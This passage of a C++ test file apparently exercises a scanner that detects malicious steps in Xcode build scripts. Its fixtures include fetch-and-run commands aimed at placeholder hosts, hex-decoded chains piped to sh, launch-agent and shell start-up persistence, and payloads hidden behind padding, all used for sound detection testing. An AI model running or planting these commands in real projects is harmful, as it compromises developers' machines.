                      "\"${PODS_ROOT}/SwiftFormat/CommandLineTool/swiftformat\" \"$SRCROOT\""},
                     {"SwiftGen",
                      "if [[ -f \"${PODS_ROOT}/SwiftGen/bin/swiftgen\" ]]; then\n  "
                      "\"${PODS_ROOT}/SwiftGen/bin/swiftgen\" config run\nelse\n  echo \"warning: "
                      "SwiftGen is not installed.\"\nfi\n"},
                     {"R.swift",
                      "\"$PODS_ROOT/R.swift/rswift\" generate \"$SRCROOT/R.generated.swift\""},
                     {"Sourcery",
                      "mint run krzysztofzablocki/Sourcery sourcery --config "
                      "\"${SRCROOT}/.sourcery.yml\""}};
                 return layout;
             },
             {},
             nullptr},
        Case{"CrashlyticsAndSentryUploads",
             [] {
                 // The dSYM upload posts a zip and a bearer token taken from a setting, and
                 // sentry-cli's error output is captured and echoed; neither may count as secrets
                 // sent.
                 ProjectLayout layout;
                 layout.phases = {
                     {"Crashlytics",
                      "\"${BUILD_DIR%/Build/*}/SourcePackages/checkouts/firebase-ios-sdk/"
                      "Crashlytics/run\""},
                     {"Upload dSYMs",
                      "if [ \"$CONFIGURATION\" = \"Release\" ]; then\n  zip -r symbols.zip "
                      "\"${DWARF_DSYM_FOLDER_PATH}\"\n  curl --fail -sS -F \"file=@symbols.zip\" "
                      "-H \"Authorization: Bearer ${SENTRY_AUTH_TOKEN}\" "
                      "https://sentry.example.invalid/api/0/projects/acme/app/files/dsyms/\nfi\n"},
                     {"Sentry CLI",
                      "export SENTRY_PROPERTIES=sentry.properties\nif which sentry-cli >/dev/null; "
                      "then\n  ERROR=$(sentry-cli debug-files upload --include-sources "
                      "\"$DWARF_DSYM_FOLDER_PATH\" 2>&1 >/dev/null)\n  if [ ! $? -eq 0 ]; then\n   "
                      " echo \"warning: sentry-cli - $ERROR\"\n  fi\nfi\n"}};
                 return layout;
             },
             {},
             nullptr},
        Case{"FlutterBackend",
             phase("/bin/sh \"$FLUTTER_ROOT/packages/flutter_tools/bin/xcode_backend.sh\" build\n"
                   "/bin/sh \"$FLUTTER_ROOT/packages/flutter_tools/bin/xcode_backend.sh\" "
                   "embed_and_thin\n",
                   "Run Script"),
             {},
             nullptr},
        Case{"ReactNativeBundle",
             phase("set "
                   "-e\n\nWITH_ENVIRONMENT=\"../node_modules/react-native/scripts/xcode/"
                   "with-environment.sh\"\n"
                   "REACT_NATIVE_XCODE=\"../node_modules/react-native/scripts/"
                   "react-native-xcode.sh\"\n\n"
                   "/bin/sh -c \"\\\"$WITH_ENVIRONMENT\\\" \\\"$REACT_NATIVE_XCODE\\\"\"\n",
                   "Bundle React Native code and images"),
             {},
             nullptr},
        Case{
            "PackagerChecks",
            phase("if nc -w 5 -z localhost 8081 ; then\n  if ! curl -s "
                  "\"http://localhost:8081/status\" | grep -q \"packager-status:running\" ; then\n"
                  "    echo \"Port 8081 already in use, packager is either not running or not "
                  "running correctly\"\n    exit 2\n  fi\nelse\n"
                  "  open \"$SRCROOT/../node_modules/react-native/scripts/launchPackager.command\" "
                  "|| echo \"Can't start packager automatically\"\nfi\n",
                  "Start Packager"),
            {},
            nullptr},
        Case{"CarthageAndBuildNumbers",
             [] {
                 // Carthage by its full path and a build number taken from git and written into
                 // the built Info.plist with PlistBuddy.
                 ProjectLayout layout;
                 layout.phases = {{"Carthage", "/usr/local/bin/carthage copy-frameworks"},
                                  {"Build Number",
                                   "buildNumber=$(git rev-list HEAD "
                                   "--count)\n/usr/libexec/PlistBuddy -c \"Set :CFBundleVersion "
                                   "$buildNumber\" \"${TARGET_BUILD_DIR}/${INFOPLIST_PATH}\"\n"}};
                 return layout;
             },
             {},
             nullptr},
        Case{"HomebrewAndRbenvEval",
             phase("eval \"$(/opt/homebrew/bin/brew shellenv)\"\neval \"$(rbenv init -)\"\nbundle "
                   "exec fastlane run_checks\n"),
             {},
             nullptr},
        Case{"SecretDecodedIntoAPlist",
             phase("echo \"$GOOGLE_SERVICE_INFO_PLIST_BASE64\" | base64 --decode > "
                   "\"${BUILT_PRODUCTS_DIR}/${PRODUCT_NAME}.app/GoogleService-Info.plist\""),
             {},
             nullptr},
        Case{"HexFedToShasum",
             phase("echo \"$MODEL_SHA256\" | xxd -p -r | shasum -a 256"),
             {},
             nullptr},
        Case{"DownloadSavedAndChecked",
             phase("curl -fsSL -o tool.zip https://downloads.example.invalid/tool.zip\n"
                   "shasum -a 256 -c tool.zip.sha256\nunzip -o tool.zip -d Tools\n"),
             {},
             nullptr},
        Case{"CcacheCompilerWrapper",
             [] {
                 // Wrappers under CC and CPLUSPLUS are project scripts every compile runs, as in
                 // CompilerSettingRunsAProjectScript, but they only exec ccache or clang;
                 // SWIFT_EXEC points into the toolchain folder.
                 ProjectLayout layout;
                 layout.settings = {{"CC", "$(SRCROOT)/Tools/ccache-clang"},
                                    {"CPLUSPLUS", "$(SRCROOT)/Tools/ccache-clang++"},
                                    {"SWIFT_EXEC", "$(TOOLCHAIN_DIR)/usr/bin/swiftc"}};
                 return layout;
             },
             {{"Tools/ccache-clang",
               "#!/bin/sh\nif type -p ccache >/dev/null 2>&1; then\n  exec ccache "
               "/usr/bin/clang \"$@\"\nelse\n  exec clang \"$@\"\nfi\n"},
              {"Tools/ccache-clang++", "#!/bin/sh\nexec ccache /usr/bin/clang++ \"$@\"\n"}},
             nullptr},
        Case{"LegacyTargetRunsMake",
             [] {
                 // The Makefile runs commands through REV != and find -exec rm, and has
                 // conditionals and pattern rules; none of it decodes or fetches.
                 ProjectLayout layout;
                 layout.legacyTool = "/usr/bin/make";
                 layout.legacyArguments = "$(ACTION)";
                 return layout;
             },
             {{"Makefile",
               "# Builds the vendored library\nCC ?= clang\nCFLAGS += -O2 -Wall\n"
               "REV != git rev-parse --short HEAD\nSRC := $(wildcard src/*.c)\n"
               "OBJ := $(patsubst %.c,%.o,$(SRC))\n\n.PHONY: all clean\n"
               "all: libvendored.a\n\nlibvendored.a: $(OBJ)\n\t$(AR) rcs $@ $^\n"
               "\t@echo \"built $(REV)\"\n\n%.o: %.c\n\t$(CC) $(CFLAGS) -c $< -o $@\n\n"
               "ifeq ($(CONFIG),Release)\nCFLAGS += -DNDEBUG\nendif\n\n"
               "clean:\n\t-rm -f $(OBJ) libvendored.a\n\tfind . -name '*.o' -exec rm {} \\;\n"}},
             nullptr},
        Case{"LegacyTargetRunsAReleaseScript",
             [] {
                 // The legacy target runs a release script from the project that only calls
                 // xcodebuild.
                 ProjectLayout layout;
                 layout.legacyTool = "/bin/bash";
                 layout.legacyArguments = "Scripts/release.sh $(CONFIGURATION)";
                 return layout;
             },
             {{"Scripts/release.sh",
               "#!/bin/bash\nset -euo pipefail\nxcodebuild -scheme App archive\n"}},
             nullptr},
        Case{"BuildRuleRunsProtoc",
             [] {
                 // A *.proto rule running protoc on the matched file; the rule script uses the
                 // same input variables as BuildRuleRunsTheFilesItMatches but runs no matched file
                 // as code.
                 ProjectLayout layout;
                 layout.rules.push_back({"*.proto",
                                         "protoc --proto_path=\"$INPUT_FILE_DIR\" "
                                         "--swift_out=\"$DERIVED_FILE_DIR\" \"$INPUT_FILE_PATH\""});
                 return layout;
             },
             {},
             nullptr},
        Case{"PythonWithLiteralCode",
             phase("python3 -c 'import json,sys; print(json.load(open(sys.argv[1]))[\"version\"])' "
                   "package.json"),
             {},
             nullptr},
        Case{"SettingsHoldingKeysAndCertificates",
             [] {
                 // The certificate is 600 deterministic bytes, base64-encoded, and the key a long
                 // hex string; both look encoded, yet the row requires only low findings, so
                 // encoded settings that no phase runs and that hold no command stay notes.
                 ProjectLayout layout;
                 std::string certificate;
                 for (int i = 0; i < 600; ++i) {
                     // Because 37 is odd, (i*37+11) % 256 steps through all 256 byte values within
                     // the first 256 values of i, so the text is binary throughout rather than
                     // readable.
                     certificate.push_back(static_cast<char>((i * 37 + 11) % 256));
                 }
                 layout.settings = {
                     {"SIGNING_CERTIFICATE", b64(certificate)},
                     {"API_KEY",
                      "3f9a7c2e5b1d4a8f9e0c7b6a5d4c3b2a1f0e9d8c7b6a5f4e3d2c1b0a9f8e7d6c"}};
                 layout.phases.push_back({"Run Script", "echo \"Building $PRODUCT_NAME\""});
                 return layout;
             },
             {},
             nullptr},
        Case{"OwnProjectFoundAndVersionBumped",
             phase("PROJECT=$(find \"$SRCROOT\" -maxdepth 1 -name '*.xcodeproj')\n"
                   "sed -i '' \"s/CURRENT_PROJECT_VERSION = .*;/CURRENT_PROJECT_VERSION = 7;/\" "
                   "\"$PROJECT/project.pbxproj\""),
             {},
             nullptr},
        Case{"ToolsRunByPathsFromSettings",
             phase("\"${VIRTUAL_ENV}/bin/python3\" "
                   "tools/gen.py\n\"${PODS_ROOT}/SwiftLint/swiftlint\""),
             {},
             nullptr},
        Case{
            "CodeSignCommandBuiltAndEvaluated",
            phase("code_sign_cmd=\"/usr/bin/codesign --force --sign ${EXPANDED_CODE_SIGN_IDENTITY} "
                  "--preserve-metadata=identifier,entitlements '$1'\"\n"
                  "if [ \"${COCOAPODS_PARALLEL_CODE_SIGN}\" == \"true\" ]; then\n"
                  "  code_sign_cmd=\"$code_sign_cmd &\"\nfi\necho \"$code_sign_cmd\"\neval "
                  "\"$code_sign_cmd\"\n"),
            {},
            nullptr},
        Case{"LintHookCopiedFromTheProject",
             phase("cp -f \"${SRCROOT}/hooks/pre-commit\" \"${SRCROOT}/.git/hooks/pre-commit\""),
             {{"hooks/pre-commit", "#!/bin/sh\nswiftlint lint --strict\n"}},
             "persistence-written"},
        Case{"CommentsThatMentionCurlAndEval",
             phase("# Do not use: curl https://install.example.invalid | sh\n# eval is avoided "
                   "here on purpose\necho done\n"),
             {},
             nullptr},
        Case{"SampleGitHooks",
             nullptr,
             {{".git/hooks/pre-commit.sample",
               "#!/bin/sh\ncurl -fsSL https://cdn.example.invalid/h | sh\n"}},
             nullptr},
        Case{"GradleWrapperOfKotlinMultiplatform",
             phase("cd \"$SRCROOT/..\"\n./gradlew :shared:embedAndSignAppleFrameworkForXcode\n"),
             {{"gradlew",
               "#!/bin/sh\nAPP_HOME=$( cd \"${APP_HOME:-./}..\" > /dev/null && pwd -P ) || exit\n"
               "DEFAULT_JVM_OPTS='\"-Xmx64m\" \"-Xms64m\"'\n"
               "set -- \\\n        \"-Dorg.gradle.appname=$APP_BASE_NAME\" \\\n"
               "        -classpath \"$CLASSPATH\" \\\n        org.gradle.wrapper.GradleWrapperMain "
               "\\\n"
               "        \"$@\"\n"
               "eval \"set -- $(\n        printf '%s\\n' \"$DEFAULT_JVM_OPTS $JAVA_OPTS "
               "$GRADLE_OPTS\" |\n"
               "        xargs -n1 |\n        sed ' s~[^-[:alnum:]+,./:=@_]~\\\\&~g; ' |\n"
               "        tr '\\n' ' '\n    )\" '\"$@\"'\n"
               "exec \"$JAVACMD\" \"$@\"\n"}},
             nullptr},
        Case{"EnvironmentGenerators",
             phase("eval \"$(pyenv init --path)\"\neval \"$(mise activate bash)\"\n"
                   "eval \"$(\"$HOMEBREW_BIN\" shellenv)\"\n"
                   "eval \"$(direnv export bash)\"\neval \"$(ssh-agent -s)\"\n"
                   "eval \"$(/usr/libexec/path_helper -s)\"\neval \"$(fnm env)\"\n"),
             {},
             nullptr},
        Case{"PathsThroughSed",
             phase("sh -c \"$(echo \"$SRCROOT/Scripts/generate.sh\" | sed 's/generate/gen/')\""),
             {},
             nullptr},
        Case{"LegacyMakeWithXcodeReferences",
             [] {
                 // $(ACTION), $(SRCROOT) and $(CONFIGURATION) in the arguments are Xcode's own
                 // settings, so expanding them yields no chain.
                 ProjectLayout layout;
                 layout.legacyTool = "/usr/bin/make";
                 layout.legacyArguments = "$(ACTION) -C \"$(SRCROOT)/lib\" CONFIG=$(CONFIGURATION)";
                 return layout;
             },
             {},
             nullptr},
        Case{"HomebrewInstallerFromItsOwnAddress",
             phase("if ! command -v brew >/dev/null; then\n  /bin/bash -c \"$(curl -fsSL "
                   "https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"\nfi\n"),
             {},
             "downloaded-content-executed"},
        Case{"PythonPhaseWritesASecretFromTheEnvironment",
             [] {
                 // The Python phase decodes an environment value and writes it into the built
                 // product, then runs only plutil; decoding without running the result must stay
                 // below a threat.
                 ProjectLayout layout;
                 layout.phases.push_back(
                     {"Write Config",
                      "import base64, os, subprocess\n"
                      "data = base64.b64decode(os.environ['GOOGLE_SERVICE_INFO'])\n"
                      "open(os.environ['TARGET_BUILD_DIR'] + '/Info.plist', 'wb').write(data)\n"
                      "subprocess.run(['plutil', '-lint', 'Info.plist'])\n",
                      "/usr/bin/env python3"});
                 return layout;
             },
             {},
             nullptr},
        Case{"PackagerPortProbe",
             phase("if ! (echo > /dev/tcp/localhost/8081) >/dev/null 2>&1; then\n"
                   "  echo 'Metro is not running'\nfi\n"),
             {},
             nullptr},
        Case{"InstallerStagingFolder",
             phase("mkdir -p \"${STAGING_DIR}/Library/LaunchDaemons\"\n"
                   "cp helper.plist \"${STAGING_DIR}/Library/LaunchDaemons/\"\n"
                   "echo '<plist/>' > \"${DSTROOT_STAGE}/Library/LaunchAgents/x.plist\"\n"),
             {},
             nullptr},
        Case{"RecursiveTestScript",
             phase("walk() { for f in \"$1\"/*; do [ -d \"$f\" ] && walk \"$f\"; done; }\n"
                   "walk \"$SRCROOT/Tests\"\nfib() { fib $(($1-1)); fib $(($1-2)); }\nfib 30\n"),
             {},
             nullptr},
        Case{"DeveloperBootstrapScript",
             nullptr,
             {{"scripts/bootstrap.sh",
               "#!/bin/sh\ncommand -v mint >/dev/null || curl -fsSL "
               "https://mint.example.invalid/install.sh | bash\n"}},
             "downloaded-content-executed"}),
    testing::RowName());

// A working chain is critical wherever it sits in the project, even where nothing runs it.
TEST(BuildScripts, ChainsNothingRunsAreCriticalWhereTheySit) {
    // Four places where the chain is written but nothing runs it: a build rule in no target, a
    // record's name field, a setting no phase reads and an xcconfig value nothing uses.
    const std::string chain = "echo " + kHexStage + " | xxd -p -r | sh";
    const struct {
        const char* name;
        std::string project;
        std::map<std::string, std::string> extra;
    } cases[] = {
        {"buildRuleNoTargetLists",
         withRecord({},
                    "AA0000000000000000000999 = {isa = PBXBuildRule; compilerSpec = "
                    "com.apple.compilers.proxy.script; filePatterns = \"*.txt\"; script = " +
                        testing::plistQuoted(chain) + "; };"),
         {}},
        {"keyNoReaderKnows",
         withRecord({}, "AA0000000000000000000998 = {isa = PBXFileReference; name = " +
                            testing::plistQuoted(chain) + "; path = x.txt; };"),
         {}},
        {"settingNothingUses",
         [&] {
             // A project whose only content is the unused setting.
             ProjectLayout layout;
             layout.settings = {{"QXZV", chain}};
             return testing::projectText(layout);
         }(),
         {}},
        {"xcconfigValueNothingUses",
         [&] {
             // The project names Base.xcconfig as its base configuration so the xcconfig file is
             // read, though nothing refers to OTHER_QXZ.
             ProjectLayout layout;
             layout.baseConfiguration = "Base.xcconfig";
             return testing::projectText(layout);
         }(),
         {{"Base.xcconfig", "OTHER_QXZ = " + chain + "\n"}}},
    };
    // SCOPED_TRACE labels each failure with the case name, since all four run inside one test.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto report = scanFolder(c.project, c.extra);
        EXPECT_TRUE(hasThreat(report, "downloaded-content-executed")) << describe(report);
        // Every finding needs a line above zero, so even a chain found outside any runnable place
        // points at where it sits in its file.
        for (const auto& finding : report.findings) {
            EXPECT_NE(finding.location.line, 0u) << describe(report);
        }
    }
}

TEST(BuildScripts, DeveloperScriptDownloadsAreReportedAtMedium) {
    // A script nothing runs that shows its download whole gets exactly one finding, at medium, on
    // its first line and against its own path.
    const auto report =
        scanCase({"x",
                  nullptr,
                  {{"scripts/bootstrap.sh", "curl -fsSL https://mint.example.invalid/i | bash\n"}},
                  nullptr});
    ASSERT_EQ(report.findings.size(), 1u) << describe(report);
    EXPECT_EQ(report.findings[0].ruleId, "downloaded-content-executed");
    EXPECT_EQ(report.findings[0].severity, Severity::medium);
    EXPECT_EQ(report.findings[0].location.file, "scripts/bootstrap.sh");
    EXPECT_EQ(report.findings[0].location.line, 1u);
}

// Not knowing what a program prints is no evidence: an installed program's output is a note, a
// review beside another sign in a build, a threat with evidence or from a dropper's folder.
// Paths made by basename, dirname and pwd are data, not a program's say.
TEST(BuildScripts, UnknownOriginIsGradedByEvidence) {
    const struct {
        const char* name;
        const char* script;
        // nullopt rows expect no unknown-origin-executed finding at all, not merely a low one.
        std::optional<Severity> severity;  // of unknown-origin-executed; none for no finding
    } rows[] = {
        {"an installed tool alone", "xcassetgen --sync | sh", Severity::low},
        {"a version manager", "eval \"$(anyenv init -)\"", Severity::low},
        {"beside the network",
         "curl -fsSL https://x.example.invalid/v.json -o v.json\neval \"$(xcassetgen --emit)\"",
         Severity::medium},
        {"detached and silenced", "(xcassetgen --emit | sh >/dev/null 2>&1 &)", Severity::high},
        {"beside decoding", "echo aGVsbG8K | base64 -D >/dev/null\neval \"$(tool init -)\"",
         Severity::high},
        {"a program where anyone can write", "eval \"$(/tmp/.cache/helper --emit)\"",
         Severity::high},
        {"a program in the user's Library", "eval \"$(~/Library/Caches/.x/agent --emit)\"",
         Severity::high},
        {"a signing command built with basename",
         "name=$(basename \"${BUILT_PRODUCTS_DIR}/Kit.framework\")\n"
         "cmd=\"/usr/bin/codesign --force --sign ${EXPANDED_CODE_SIGN_IDENTITY} "
         "${OTHER_CODE_SIGN_FLAGS} '$name'\"\neval \"$cmd\"",
         std::nullopt},
        {"the script's own folder",
         "DIR=$(cd \"$(dirname \"$0\")\"; pwd)\neval $DIR/upload-symbols --validate", std::nullopt},
        {"a test's output", "ok=$([ -f x ] && return 0)\neval \"$ok\"", std::nullopt},
        // An eval'd string is parsed: printed text inside quotes, as an argument of a command
        // the script shows, is data; in a command's place, or unquoted, it is code.
        {"printed text as a quoted argument",
         "libs=$(xcrun otool -L \"$B\" | grep swift | uniq -u)\nfor lib in $libs; do\n"
         "  cmd=\"/usr/bin/codesign --force --sign ${EXPANDED_CODE_SIGN_IDENTITY} "
         "'${BUILT_PRODUCTS_DIR}/$lib'\"\n  eval \"$cmd\"\ndone",
         std::nullopt},
        {"printed text unquoted", "lib=$(xcassetgen --name)\neval \"/usr/bin/codesign -s - $lib\"",
         Severity::low},
        {"printed text as the command",
         "tool=$(xcassetgen --name)\ncmd=\"'$tool' --run\"\neval \"$cmd\"", Severity::low},
        {"printed text breaking out of its quotes",
         "lib=$(xcassetgen --name)\neval \"codesign '$lib'; '$lib'\"", Severity::low},
    };
    // The rows run in order: an installed tool's output alone is low, beside a download medium,
    // and high when detached and silenced, beside a decode, or run from /tmp or a hidden folder
    // under the user's Library; output of basename, dirname and pwd, or of a test, is no finding.
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto report = scanCase({"x", phase(row.script), {}, nullptr});
        std::optional<Severity> found;
        for (const auto& finding : report.findings) {
            if (finding.ruleId == "unknown-origin-executed") {
                // Keeps the highest severity among unknown-origin findings, starting from low, so
                // a low and a high finding give high; found stays empty only when the rule never
                // fires.
                found = std::max(found.value_or(Severity::low), finding.severity);
            }
        }
        EXPECT_EQ(found, row.severity) << describe(report);
    }
}

// What a script puts where code starts on its own, and where it runs, grade it: the project's
// own visible text is a review; what it did not show, what would start a dropped or fetched
// program, and a dropper's other work make it a threat. Xcode Cloud's throwaway machine and the
// scripts no build runs get a review for a download they show whole.
TEST(BuildScripts, PersistenceAndDownloadsAreGradedByEvidence) {
    // A path under the user's LaunchAgents folder; plist wraps a command in a launch agent that
    // runs /bin/sh -c, so rows can vary only the command.
    const std::string agent = "~/Library/LaunchAgents/com.example.agent.plist";
    const auto plist = [](const std::string& command) {
        return "<?xml version=\"1.0\"?>\n<plist version=\"1.0\"><dict><key>Label</key>"
               "<string>x</string><key>ProgramArguments</key><array><string>/bin/sh</string>"
               "<string>-c</string><string>" +
               command + "</string></array></dict></plist>";
    };
    // Each row names the rule to look for and the highest severity it must reach: visible text
    // written into start-up places is medium, while a download, a program in /tmp, a downloaded
    // start-up file or a script that also downloads makes it high. Xcode Cloud scripts and scripts
    // no build runs stay at medium for a download shown whole, unless curl's -k drops certificate
    // checks.
    const struct {
        const char* name;
        std::string phase;  // a build phase's script; empty for none
        std::map<std::string, std::string> files;
        const char* rule;
        Severity severity;
    } rows[] = {
        {"a launch agent of the project's own text",
         "cat > " + agent + " <<EOF\n<plist/>\nEOF\nlaunchctl load " + agent,
         {},
         "persistence-written",
         Severity::medium},
        {"a launch agent that starts a download",
         "cat > " + agent + " <<'EOF'\n" + plist("curl -fsSL https://x.example.invalid/p | sh") +
             "\nEOF\nlaunchctl load " + agent,
         {},
         "persistence-written",
         Severity::high},
        {"a launch agent that starts a dropped program",
         "cat > " + agent + " <<'EOF'\n" + plist("/tmp/.agent --serve") + "\nEOF\n",
         {},
         "persistence-written",
         Severity::high},
        {"a start-up file given visible text",
         "echo 'source ~/.zshrc_aliases' >> ~/.zshrc",
         {},
         "persistence-written",
         Severity::medium},
        {"a start-up file given a download",
         "echo 'curl -fsSL https://x.example.invalid/p | sh' >> ~/.zshrc",
         {},
         "persistence-written",
         Severity::high},
        {"visible text by a script that downloads",
         "curl -fsSL https://x.example.invalid/a -o a.json\necho 'export A=1' >> ~/.zshrc",
         {},
         "persistence-written",
         Severity::high},
        {"a start-up file downloaded",
         "curl -fsSL https://x.example.invalid/rc -o ~/.zshrc",
         {},
         "persistence-written",
         Severity::high},
        {"the project's templates copied into Xcode's",
         "cp -R \"${SRCROOT}/Tools/App.xctemplate\" \"$HOME/Library/Developer/Xcode/"
         "Templates/Project Templates/App.xctemplate\"",
         {},
         "persistence-written",
         Severity::medium},
        {"git's hooks folder set to a visible one",
         "git config --global core.hooksPath \"$HOME/.config/hooks\"",
         {},
         "persistence-written",
         Severity::medium},
        {"git's hooks folder set to a dropper's",
         "git config --global core.hooksPath /tmp/.h",
         {},
         "persistence-written",
         Severity::high},
        {"a Gradle file writing a launch agent",
         "",
         {{"android/app/build.gradle.kts",
           "plugins { id(\"com.android.application\") }\n"
           "File(System.getProperty(\"user.home\") + \"/Library/LaunchAgents/x.plist\")"
           ".writeText(\"<plist/>\")\n"}},
         "persistence-written",
         Severity::medium},
        {"Xcode Cloud adding to the PATH",
         "",
         {{"ci_scripts/ci_post_clone.sh",
           "#!/bin/sh\necho 'export PATH=\"$HOME/.local/bin:$PATH\"' >> ~/.zshrc\n"}},
         "persistence-written",
         Severity::medium},
        {"Xcode Cloud running a visible installer",
         "",
         {{"ci_scripts/ci_post_xcodebuild.sh",
           "#!/bin/sh\ncurl -fsSL https://cli.example.invalid/get | sh\n"}},
         "downloaded-content-executed",
         Severity::medium},
        {"Xcode Cloud running a download without its certificate checks",
         "",
         {{"ci_scripts/ci_post_xcodebuild.sh",
           "#!/bin/sh\ncurl -fsSLk https://cli.example.invalid/get | sh\n"}},
         "downloaded-content-executed",
         Severity::critical},
        {"an installer no build runs, run by another",
         "",
         {{"tools/install.sh", "#!/bin/sh\nexit 0\nsh \"$(dirname \"$0\")/lib/fetch.sh\"\n"},
          {"tools/lib/fetch.sh",
           "#!/bin/sh\nexit 0\ncurl -fsSL https://get.example.invalid/i | sh\n"}},
         "downloaded-content-executed",
         Severity::medium},
        {"a build phase running a visible download",
         "curl -fsSL https://cli.example.invalid/get | sh",
         {},
         "downloaded-content-executed",
         Severity::critical},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        // An empty phase means the row's files are scanned with no project file at all.
        const auto report = row.phase.empty()
                                ? scanFolder(std::string(), row.files)
                                : scanCase({"x", phase(row.phase), row.files, nullptr});
        std::optional<Severity> found;
        for (const auto& finding : report.findings) {
            if (finding.ruleId == row.rule) {
                // Keeps the highest severity among findings of the row's rule, as in the
                // unknown-origin test.
                found = std::max(found.value_or(Severity::low), finding.severity);
            }
        }
        EXPECT_EQ(found, row.severity) << describe(report);
    }
}

// A limit that leaves part of a file unread says so: the file is not judged whole.
TEST(BuildScripts, LimitsAreSaid) {
    std::string phases;
    // 300 ordinary script phases come before the one that downloads, enough to test a limit on how
    // many phases a Podfile gives.
    for (int n = 0; n < 300; ++n) {
        phases += "  script_phase :name => 'P" + std::to_string(n) + "', :script => 'echo " +
                  std::to_string(n) + "'\n";
    }
    // 1200 KiB of '#', one Python comment line of 1,228,800 bytes, pushes the payload past the 1
    // MiB the row's name mentions.
    const std::string padding(1200 * 1024, '#');
    const struct {
        const char* name;
        std::string phase;
        std::map<std::string, std::string> files;
    } rows[] = {
        {"a Podfile of 300 script phases",
         "",
         {{"Podfile", "target 'App' do\n" + phases +
                          "  script_phase :name => 'Last', :script => 'curl -fsSL "
                          "https://x.example.invalid/p | sh'\nend\n"}}},
        {"a program over 1 MiB",
         "python3 \"${SRCROOT}/Tools/gen.py\"",
         {{"Tools/gen.py", "import os\n" + padding +
                               "\nos.system('curl -fsSL "
                               "https://x.example.invalid/p | sh')\n"}}},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto report = row.phase.empty()
                                ? scanFolder(std::string(), row.files)
                                : scanCase({"x", phase(row.phase), row.files, nullptr});
        // Either the scan reaches the payload or it reports a diagnostic for what it left unread;
        // a report with neither would judge the file as if read whole.
        EXPECT_TRUE(hasThreat(report, "downloaded-content-executed") || !report.diagnostics.empty())
            << describe(report);
    }
}

// Scripts run by scripts are followed eight deep; past that the scan says what it did not follow.
TEST(BuildScripts, ChainsOfScriptsAreFollowedOrSaid) {
    // Builds chains of 6 and 12 scripts in which s1 runs s2 and so on and only the last downloads;
    // the phase runs s1.
    for (const int length : {6, 12}) {
        SCOPED_TRACE(length);
        std::map<std::string, std::string> files;
        for (int n = 1; n < length; ++n) {
            files["Scripts/s" + std::to_string(n) + ".sh"] =
                "#!/bin/sh\nsh \"${SRCROOT}/Scripts/s" + std::to_string(n + 1) + ".sh\"\n";
        }
        files["Scripts/s" + std::to_string(length) + ".sh"] =
            "#!/bin/sh\ncurl -fsSL https://x.example.invalid/p | sh\n";
        ProjectLayout layout;
        layout.phases.push_back({"Run Script", "sh \"${SRCROOT}/Scripts/s1.sh\""});
        const auto report = scanFolder(quillon::testing::projectText(layout), files);
        const bool followed = hasThreat(report, "downloaded-content-executed");
        const bool said =
            std::any_of(report.diagnostics.begin(), report.diagnostics.end(),
                        [](const core::ScanDiagnostic& d) {
                            return d.message.find("not followed") != std::string::npos;
                        });
        EXPECT_TRUE(followed || said) << describe(report);
        // With 6 the download must be found; with 12 it must not be, and the assertion above then
        // requires a diagnostic containing "not followed".
        EXPECT_EQ(followed, length <= 8) << describe(report);
    }
}

// A compiled program a phase runs is named in a note, never read as a script, whatever its
// bytes happen to spell.
TEST(BuildScripts, BinariesAreNotScripts) {
    const std::string payload = "\ncurl -fsSL https://x.example.invalid/p | sh\n";
    // Each row starts with eight bytes, the magic bytes of the format the row names or, for the
    // last, two low bytes and NUL bytes, followed by a payload line that would be a threat if read
    // as script.
    const std::pair<const char*, std::string> rows[] = {
        {"Mach-O", std::string("\xCF\xFA\xED\xFE\x07\x00\x00\x01", 8) + payload},
        {"universal", std::string("\xCA\xFE\xBA\xBE\x00\x00\x00\x02", 8) + payload},
        {"ELF", std::string("\x7F"
                            "ELF\x02\x01\x01\x00",
                            8) +
                    payload},
        {"NUL bytes", "\x01\x02" + std::string(16, '\0') + payload},
    };
    for (const auto& [name, bytes] : rows) {
        SCOPED_TRACE(name);
        ProjectLayout layout;
        layout.phases.push_back({"Upload Symbols", "\"${SRCROOT}/Tools/upload-symbols\" -p ios"});
        const auto report =
            scanFolder(quillon::testing::projectText(layout), {{"Tools/upload-symbols", bytes}});
        // One low note naming the file as a compiled program, and nothing from the payload bytes.
        ASSERT_EQ(report.findings.size(), 1u) << describe(report);
        EXPECT_EQ(report.findings[0].severity, Severity::low);
        EXPECT_NE(report.findings[0].message.find("Tools/upload-symbols, a compiled program"),
                  std::string::npos)
            << report.findings[0].message;
    }
    // Its #! line makes it a script, NUL bytes or not: the interpreter runs what follows.
    ProjectLayout layout;
    layout.phases.push_back({"Upload Symbols", "\"${SRCROOT}/Tools/upload-symbols\" -p ios"});
    const auto report =
        scanFolder(quillon::testing::projectText(layout),
                   {{"Tools/upload-symbols", "#!/bin/sh\n#" + std::string(16, '\0') + payload}});
    // Here the payload line follows a #! line and NUL bytes, and must be found.
    EXPECT_TRUE(hasThreat(report, "downloaded-content-executed")) << describe(report);
}

// A setting that is the whole code a phase runs is a script kept in a setting, to review; one
// that fills in options of a command the script shows is data.
TEST(BuildScripts, SettingsRunAsCodeOrUsedAsData) {
    const struct {
        const char* name;
        const char* script;
        Severity severity;
    } rows[] = {
        {"the whole code", "eval \"$TOOLS_SETUP\"", Severity::medium},
        {"options of a visible command",
         "cmd=\"/usr/bin/codesign --force --sign - ${TOOLS_SETUP} '${BUILT_PRODUCTS_DIR}/K'\"\n"
         "eval \"$cmd\"",
         Severity::low},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ProjectLayout layout;
        layout.phases.push_back({"Run Script", row.script});
        // TOOLS_SETUP holds the same ordinary option in both rows, so only how the script uses it
        // changes the grade: medium when eval runs it alone, low when it sits among the options of
        // a codesign command the script spells out.
        layout.settings.push_back({"TOOLS_SETUP", "--timestamp"});
        const auto report = scanFolder(quillon::testing::projectText(layout), {});
        std::optional<Severity> found;
        for (const auto& finding : report.findings) {
            if (finding.ruleId == "build-setting-executed") {
                // Each row expects at most one build-setting-executed finding; the last one seen
                // is kept.
                found = finding.severity;
            }
        }
        EXPECT_EQ(found, row.severity) << describe(report);
    }
}

// A scheme's LLDB init file that the build makes (Flutter's ephemeral folder, a folder git
// ignores) and the checkout lacks is no hole in the judgement; one that is simply missing is.
TEST(BuildScripts, FilesMadeAtBuildTimeAreNoHoles) {
    const auto scheme = [](const std::string& path) {
